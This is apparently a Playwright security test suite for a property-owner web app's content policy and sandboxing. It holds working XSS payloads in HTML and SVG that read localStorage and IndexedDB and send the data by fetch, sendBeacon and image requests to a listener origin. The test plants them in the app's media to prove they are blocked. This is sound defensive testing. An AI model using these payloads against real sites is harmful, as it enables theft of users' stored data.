/*
 * Checks that HTML and SVG files in the server's media cannot run script, read the app's storage
 * or send anything out. In the first two groups plantAttack puts hostile files and rows in place,
 * a test opens one of them in a given way, and the listener fixture, on an origin of its own,
 * records what arrives. A control test loads the same page from the listener, to prove that the
 * attack works where nothing stops it. The last test walks the app's screens and collects policy
 * violations, which must stay empty.
 */
import fs from 'node:fs';
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import path from 'node:path';
import type { BrowserContext, Frame, Locator, Page } from '@playwright/test';
import { expect, test as base, type ReferenceServer } from './support/reference_server';
import { signIn, topPage, withDatabase } from './support/home_session';

/** Another loopback origin: whatever served content manages to send out arrives here. */
interface Listener {
  origin: string;
  hits: string[];
}

const test = base.extend<{ listener: Listener }>({
  // eslint-disable-next-line no-empty-pattern -- Playwright reads fixture needs from this pattern
  listener: async ({}, provide) => {
    const hits: string[] = [];
    let controlPage = '';
    const listener = http.createServer((request, response) => {
      // Answered before anything is recorded, so loading the control page is not itself a hit.
      if (request.url === '/controle.html') {
        response.writeHead(200, { 'Content-Type': 'text/html; charset=utf-8' }).end(controlPage);
        return;
      }
      hits.push(`${request.method} ${request.url}`);
      response.writeHead(204, { 'Access-Control-Allow-Origin': '*' }).end();
    });
    await new Promise<void>((resolve) => listener.listen(0, '127.0.0.1', resolve));
    const origin = `http://127.0.0.1:${(listener.address() as AddressInfo).port}`;
    // The page carries the listener's origin, whose port is known only once listen has finished,
    // since port 0 lets the system choose. The handler reads this variable at request time, so
    // filling it here is early enough.
    controlPage = newsPage(origin, 'foto.jpg');
    await provide({ origin, hits });
    // close waits for open connections to end, and a browser may keep some alive; dropping them
    // first lets the teardown finish.
    listener.closeAllConnections();
    await new Promise((resolve) => listener.close(resolve));
  },
});

const APARTMENT = 'Apartamento 604 - Torre B - Residencial Parque das Araucárias';
const NEWS_TITLE = 'Notícia de teste';
const SVG_NEWS_TITLE = 'Planta em SVG';
const SVG_DOCUMENT = 'Planta do apartamento (SVG)';

// What a page would do with the app's origin: read the saved e-mail and the secure store, mark
// storage, retitle itself, and send what it found out by every way a page has.
function stealing(listener: string, how: string): string {
  // Each attempt has its own try, so a page whose localStorage throws still goes on to the network
  // ones. The title is set first, outside any try, as the sign that script ran at all. The value
  // of how is part of each address, so a hit such as /beacon/onload names both the script and the
  // way it got out.
  return `
    document.title = 'executou';
    var email = '';
    try { email = localStorage.getItem('ff_vsEmail') || ''; localStorage.setItem('ataque', '${how}'); } catch (e) {}
    try { fetch('${listener}/fetch/${how}?e=' + encodeURIComponent(email), { method: 'POST', mode: 'no-cors', body: email }); } catch (e) {}
    try { navigator.sendBeacon('${listener}/beacon/${how}', email); } catch (e) {}
    try { new Image().src = '${listener}/imagem/${how}'; } catch (e) {}
    try { indexedDB.open('zorvalo_secure').onsuccess = function () { fetch('${listener}/indexeddb/${how}', { mode: 'no-cors' }); }; } catch (e) {}`;
}

/**
 * photo must name a file in the media's fotos folder, because a test waits for #foto to have a
 * width. The stealing script is embedded twice, and the onload copy has its double quotes escaped
 * so that they don't end the attribute. The stylesheet and the marcacao picture need no script to
 * reach the listener. When the listener serves this page itself, its relative addresses arrive
 * there as hits too.
 */
function newsPage(listener: string, photo: string): string {
  return `<!doctype html><html lang="pt-BR"><head><meta charset="utf-8"><title>${NEWS_TITLE}</title>
<link rel="stylesheet" href="${listener}/folha.css"></head>
<body onload="${stealing(listener, 'onload').replace(/"/g, '&quot;')}">
<h1>${NEWS_TITLE}</h1>
<img id="foto" alt="Foto da obra" src="/zorvalo/fotos/${photo}">
<img alt="" src="${listener}/marcacao">
<img alt="" src="nada.png" onerror="document.title = 'executou'">
<p><a href="ataque.html" target="_blank">Abrir em outra aba</a> <a href="/zorvalo/docs/ataque.svg" target="_blank">Ver a planta</a></p>
<script>${stealing(listener, 'script')}</script>
</body></html>`;
}

/**
 * The onload copy needs its double quotes escaped as in the HTML page, while CDATA lets the script
 * element hold characters that XML would otherwise parse. The image element tries to reach the
 * listener without script.
 */
function svgDocument(listener: string): string {
  return `<?xml version="1.0" encoding="UTF-8"?>
<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" width="200" height="100"
  onload="${stealing(listener, 'svg-onload').replace(/"/g, '&quot;')}">
<image href="${listener}/svg-imagem" width="10" height="10"/>
<text x="10" y="50">Planta</text>
<script><![CDATA[${stealing(listener, 'svg-script')}]]></script>
</svg>`;
}

/** Puts the attack files into the server's media and points a news item and a document at them. */
function plantAttack(server: ReferenceServer, listener: Listener): void {
  // Whichever photo comes first will do, but the folder must hold at least one.
  const photo = fs.readdirSync(path.join(server.mediaDir, 'fotos'))[0]!;
  fs.writeFileSync(path.join(server.mediaDir, 'paginas', 'ataque.html'), newsPage(listener.origin, photo));
  // The SVG is needed in both folders: the link and the document row lead to docs, the news item
  // to paginas.
  for (const kind of ['docs', 'paginas']) fs.writeFileSync(path.join(server.mediaDir, kind, 'ataque.svg'), svgDocument(listener.origin));
  withDatabase(server, (db) => {
    db.prepare('DELETE FROM noticias').run();
    const news = db.prepare("INSERT INTO noticias (notic_titulo, notic_imagem, notic_mensagem, notic_pagina) VALUES (?, '', '<p>Leia.</p>', ?)");
    news.run(NEWS_TITLE, 'ataque.html');
    news.run(SVG_NEWS_TITLE, 'ataque.svg');
    // The document is attached to the property that the tests open by this same text, so the row
    // must exist.
    const property = db.prepare('SELECT imo_id FROM imoveis WHERE imo_descricao = ?').get(APARTMENT) as { imo_id: number };
    db.prepare('INSERT INTO documentos (imo_id, doc_descricao, doc_guid) VALUES (?, ?, ?)').run(property.imo_id, SVG_DOCUMENT, 'ataque.svg');
  });
}

async function openNewsItem(page: Page, server: ReferenceServer, title: string): Promise<Locator> {
  const home = await signIn(page, server);
  await home.getByRole('button', { name: 'Notícias' }).click();
  await topPage(page, 'pgNoticias').getByRole('listitem').filter({ hasText: title }).getByRole('button').click();
  const detail = topPage(page, 'pgNoticiasDetalhe');
  // Its frame takes taps once the page has slid in.
  await expect(detail).toBeVisible();
  return detail;
}

/**
 * Looks the frame up by address because a FrameLocator cannot give a title. Call it once the frame
 * has loaded: before that find returns undefined, which the ! hides from the compiler.
 */
const newsFrame = (page: Page): Frame => page.frames().find((frame) => frame.url().endsWith('/paginas/ataque.html'))!;

/** Every download any page of the context starts. */
function recordDownloads(context: BrowserContext, page: Page): string[] {
  // The array is returned empty and fills up later, so callers poll it or read it at the end. The
  // given page is already open and is watched directly; popups and new tabs come through the
  // context's event.
  const names: string[] = [];
  const watch = (each: Page) => each.on('download', (download) => names.push(download.suggestedFilename()));
  watch(page);
  context.on('page', watch);
  return names;
}

// Script that ran would have acted at once; this leaves its fetches time to arrive.
const settle = (page: Page) => page.waitForTimeout(700);

async function expectNothingRanOrLeaked(page: Page, listener: Listener): Promise<void> {
  await settle(page);
  // This covers more than script: a stylesheet or picture fetched from the listener by markup
  // alone would be a hit too.
  expect(listener.hits).toEqual([]);
  // Asked of the app's page, since a script running in the app's origin would have left its mark
  // in this same storage.
  expect(await page.evaluate(() => localStorage.getItem('ataque'))).toBeNull();
  for (const open of page.context().pages()) {
    if (!open.isClosed()) expect(await open.title()).not.toBe('executou');
  }
}

test.describe('a news page with script', () => {
  test.beforeEach(({ server, listener }) => plantAttack(server, listener));

  test('the control: the same page from another origin does run and send', async ({ page, listener }) => {
    await page.goto(`${listener.origin}/controle.html`);
    await expect.poll(() => page.title()).toBe('executou');
    // The onload and script copies each try several ways, on top of the plain markup requests, so
    // more than three hits shows that the attack is live. Without that, an empty list in the other
    // tests would prove little.
    await expect.poll(() => listener.hits.length).toBeGreaterThan(3);
    expect(listener.hits).toContainEqual(expect.stringMatching(/^POST \/fetch\/script/));
  });

  // Each way ends with the Frame that shows the page, be it an iframe or a tab's main frame, so
  // one test body can check them all.
  const WAYS: [way: string, open: (page: Page, server: ReferenceServer) => Promise<Frame>][] = [
    [
      'in the news frame',
      async (page, server) => {
        await openNewsItem(page, server, NEWS_TITLE);
        await expect(page.frameLocator('iframe').getByRole('heading', { name: NEWS_TITLE })).toBeVisible();
        return newsFrame(page);
      },
    ],
    [
      'as a tab from "Abrir a notícia no navegador"',
      async (page, server) => {
        const detail = await openNewsItem(page, server, NEWS_TITLE);
        // The wait must be in place before the click, or a popup that opens quickly would be
        // missed.
        const [tab] = await Promise.all([page.waitForEvent('popup'), detail.getByRole('button', { name: 'Abrir a notícia no navegador' }).click()]);
        return tab.mainFrame();
      },
    ],
    [
      'as a tab from a target=_blank link inside the frame',
      async (page, server) => {
        await openNewsItem(page, server, NEWS_TITLE);
        const inside = page.frameLocator('iframe');
        const [tab] = await Promise.all([page.waitForEvent('popup'), inside.getByRole('link', { name: 'Abrir em outra aba' }).click()]);
        return tab.mainFrame();
      },
    ],
    [
      'typed into a tab of its own',
      async (page, server) => {
        // The new tab shares this context's storage, so signing in first gives a script there
        // something to read.
        await signIn(page, server);
        const tab = await page.context().newPage();
        await tab.goto(`${server.baseURL}/zorvalo/paginas/ataque.html`);
        return tab.mainFrame();
      },
    ],
  ];

  for (const [way, open] of WAYS) {
    test(`opened ${way}, shows itself and its picture, runs nothing and reads nothing`, async ({ page, server, listener }) => {
      const shown = await open(page, server);
      await expect(shown.getByRole('heading', { name: NEWS_TITLE })).toBeVisible();
      // Pictures of our own media still show inside the sandbox.
      await expect.poll(() => shown.locator('#foto').evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0);
      // For the iframe this is the one look at its own title; expectNothingRanOrLeaked asks whole
      // tabs for theirs.
      expect(await shown.title()).toBe(NEWS_TITLE);
      await expectNothingRanOrLeaked(page, listener);
    });
  }
});

test.describe('an SVG with script', () => {
  test.beforeEach(({ server, listener }) => plantAttack(server, listener));

  // Unlike the ways above, these return no Frame: the expected result is a download, not a page to
  // look at.
  const WAYS: [way: string, open: (page: Page, server: ReferenceServer) => Promise<void>][] = [
    [
      'from the documents screen',
      async (page, server) => {
        const home = await signIn(page, server);
        await home.getByRole('button', { name: APARTMENT }).click();
        await topPage(page, 'pgDetalhesImovel').getByRole('button', { name: 'Doc. do imóvel' }).click();
        await topPage(page, 'pgDownloadArquivos').getByRole('button', { name: `Abrir ${SVG_DOCUMENT}` }).click();
      },
    ],
    [
      'as the page of a news item, in the frame',
      async (page, server) => {
        await openNewsItem(page, server, SVG_NEWS_TITLE);
      },
    ],
    [
      'from a target=_blank link inside the news frame',
      async (page, server) => {
        await openNewsItem(page, server, NEWS_TITLE);
        // The new tab is not awaited here; recordDownloads watches it through the context.
        await page.frameLocator('iframe').getByRole('link', { name: 'Ver a planta' }).click();
      },
    ],
    [
      'typed into a tab of its own',
      async (page, server) => {
        await signIn(page, server);
        const tab = await page.context().newPage();
        // The browser takes it as a download, so the navigation never commits.
        await tab.goto(`${server.baseURL}/zorvalo/docs/ataque.svg`).catch((error: Error) => expect(error.message).toContain('Download is starting'));
      },
    ],
  ];

  for (const [way, open] of WAYS) {
    test(`opened ${way}, is only downloaded, runs nothing and reads nothing`, async ({ page, server, listener }) => {
      // Must come before open, because a download event is not repeated for late listeners.
      const downloads = recordDownloads(page.context(), page);
      await open(page, server);
      await expect.poll(() => downloads).toEqual(['ataque.svg']);
      await expectNothingRanOrLeaked(page, listener);
    });
  }
});

/** Policy violations in any page of the context: the events pages see and the console's lines. */
async function recordViolations(context: BrowserContext): Promise<string[]> {
  const found: string[] = [];
  await context.exposeBinding('__reportViolation', (_source, text: string) => found.push(text));
  // An init script runs only in documents loaded after it was added, so the caller must start
  // recording before it signs in. The binding carries each text from the page back to the array
  // here.
  await context.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (event) => {
      const report = (window as unknown as { __reportViolation(text: string): void }).__reportViolation;
      report(`${event.effectiveDirective} blocked ${event.blockedURI} in ${event.documentURI}`);
    });
  });
  const watch = (page: Page) =>
    page.on('console', (message) => {
      // One violation may be recorded twice, as an event and as a console line, which doesn't
      // matter to a caller that expects none.
      if (/Refused to|Content Security Policy|blocked by/i.test(message.text())) found.push(message.text());
    });
  context.pages().forEach(watch);
  context.on('page', watch);
  return found;
}

test('every screen of the app runs under its policy with no violation, and a contract still opens', async ({ page, server }) => {
  test.setTimeout(120_000);
  const violations = await recordViolations(page.context());
  const home = await signIn(page, server);
  // The service worker is registered by the one inline script: its hash is in the policy.
  await expect.poll(() => page.evaluate(async () => (await navigator.serviceWorker.getRegistration())?.active?.state)).toBe('activated');

  await home.getByRole('button', { name: APARTMENT }).click();
  const details = topPage(page, 'pgDetalhesImovel');
  await details.getByRole('button', { name: 'Desc. do  imóvel' }).click();
  const description = topPage(page, 'pgDescricaoImovel');
  await expect(description.getByText(APARTMENT)).toBeVisible();
  await description.getByRole('button', { name: 'Voltar' }).click();

  await details.getByRole('button', { name: 'Detalhes da forma de pagamento' }).click();
  const instalments = topPage(page, 'pgDetalhesImovelParcelas');
  await instalments.getByRole('button', { name: 'Baixar parcela' }).first().click();
  const panel = page.getByRole('dialog', { name: 'BAIXAR PARCELA' });
  await panel.getByRole('button', { name: 'Data de pagamento' }).click();
  // The panel underneath is a dialog too, so the date picker is told apart by its month button.
  const picker = page.getByRole('dialog').filter({ has: page.getByRole('button', { name: 'Mês anterior' }) });
  await picker.getByRole('button', { name: 'Cancelar' }).click();
  await expect(picker).toHaveCount(0);
  await panel.getByRole('button', { name: 'Fechar' }).click();
  await expect(panel).toHaveCount(0);
  await instalments.getByRole('button', { name: 'Voltar' }).click();

  await details.getByRole('button', { name: 'Fotos imóvel' }).click();
  const photos = topPage(page, 'pgDetalhesImovelFotos');
  await photos.getByRole('button', { name: 'Ampliar foto' }).first().click();
  await page.getByRole('button', { name: 'Fechar' }).click();
  await photos.getByRole('button', { name: 'Voltar' }).click();

  await details.getByRole('button', { name: 'Vídeos imóvel' }).click();
  const video = topPage(page, 'pgDetalhesImovelVideos').locator('video').first();
  // A readyState of 1 means that the video's metadata has loaded, which a blocked source would
  // never reach.
  await expect.poll(() => video.evaluate((v: HTMLVideoElement) => v.readyState)).toBeGreaterThanOrEqual(1);
  await topPage(page, 'pgDetalhesImovelVideos').getByRole('button', { name: 'Voltar' }).click();

  await details.getByRole('button', { name: 'Doc. do imóvel' }).click();
  const documents = topPage(page, 'pgDownloadArquivos');
  // Started before the click, so a contract that arrives as a download fails the empty-list check
  // below.
  const downloads = recordDownloads(page.context(), page);
  const [contract] = await Promise.all([
    page.waitForEvent('popup'),
    documents.getByRole('button', { name: 'Abrir Contrato de compra e venda' }).click(),
  ]);
  await contract.waitForLoadState();
  // In Chromium's PDF viewer, not its "This page has been blocked" page nor a download.
  expect(contract.url()).toMatch(new RegExp(`^${server.baseURL}/zorvalo/docs/[\\w-]+\\.pdf$`));
  expect(await contract.evaluate(() => document.contentType)).toBe('application/pdf');
  await expect.poll(() => contract.frames().some((frame) => frame.url().startsWith('chrome-extension://'))).toBe(true);
  expect(downloads).toEqual([]);
  await contract.close();
  await documents.getByRole('button', { name: 'Voltar' }).click();
  await details.getByRole('button', { name: 'Voltar' }).click();

  await topPage(page, 'pgInicial').getByRole('button', { name: 'Notícias' }).click();
  const list = topPage(page, 'pgNoticias');
  // The pictures come from the decoding worker as blob: addresses.
  await expect.poll(() => list.getByRole('listitem').first().locator('img').evaluate((img: HTMLImageElement) => img.src.slice(0, 5) + img.naturalWidth)).toMatch(/^blob:[1-9]/);
  await list.getByRole('listitem').first().getByRole('button').click();
  await expect(page.frameLocator('iframe').getByRole('heading').first()).toBeVisible();
  // Violations reach the array asynchronously; this gives late ones from the news frame time to
  // arrive.
  await page.waitForTimeout(500);
  expect(violations).toEqual([]);
});
